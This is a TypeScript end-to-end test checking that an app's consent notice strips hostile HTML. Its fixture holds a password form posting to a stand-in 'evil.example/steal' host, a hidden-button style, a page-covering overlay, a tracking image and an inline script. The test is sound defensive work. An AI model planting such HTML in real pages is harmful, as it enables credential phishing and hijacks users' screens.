import { describe, expect, inject, it } from 'vitest';

import { ConsentFormPage } from './pages/ConsentFormPage';
import { NoticeDialogPage } from './pages/NoticeDialogPage';
import { appSession } from './support/appSession';

const baseUrl = inject('baseUrl');
const session = appSession();

const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');

// What a tampered notice could carry: a password form that posts elsewhere, a style sheet that
// hides the OK button, a fixed overlay over the page, a tracking image and a script.
const hostileNotice = [
  '<p>Read <a href="https://lumvella.example/privacy">the policy</a>.</p>',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in</button></form>',
  '<style>.MuiDialogActions-root { display: none }</style>',
  '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Covered</div>',
  '<img src="https://evil.example/pixel.gif"><script>window.hacked = true</script>',
].join('');

describe('a hostile consent notice', () => {
  it('shows only its text and web link; the OK button stays and closes it', async () => {
    const app = await session.open({ firstStart: true, overrides: { consentNoticeText: base64(hostileNotice) } });
    await app.page.goto(baseUrl);
    const form = new ConsentFormPage(app.page);
    await form.waitUntilShown();
    await form.consent();
    const notice = new NoticeDialogPage(app.page);
    await notice.waitUntilShown();

    const dialog = notice.dialog();
    expect(await dialog.getByRole('link').evaluateAll((links) => links.map((a) => a.getAttribute('href')))).toEqual([
      'https://lumvella.example/privacy',
    ]);
    expect(await dialog.locator('form, input, style, img, script, [style*="fixed"]').count()).toBe(0);
    expect(await notice.buttonNames()).toEqual(['OK']);
    expect(await app.page.evaluate(() => (window as { hacked?: boolean }).hacked)).toBeUndefined();
    // Nothing of the notice reached out, the tracking image included.
    expect(app.blocked.filter((url) => url.includes('evil.example'))).toEqual([]);

    await notice.ok();
    await notice.waitUntilGone();
    await app.page.getByRole('heading', { level: 1, name: 'Dashboard' }).waitFor();
  });
});
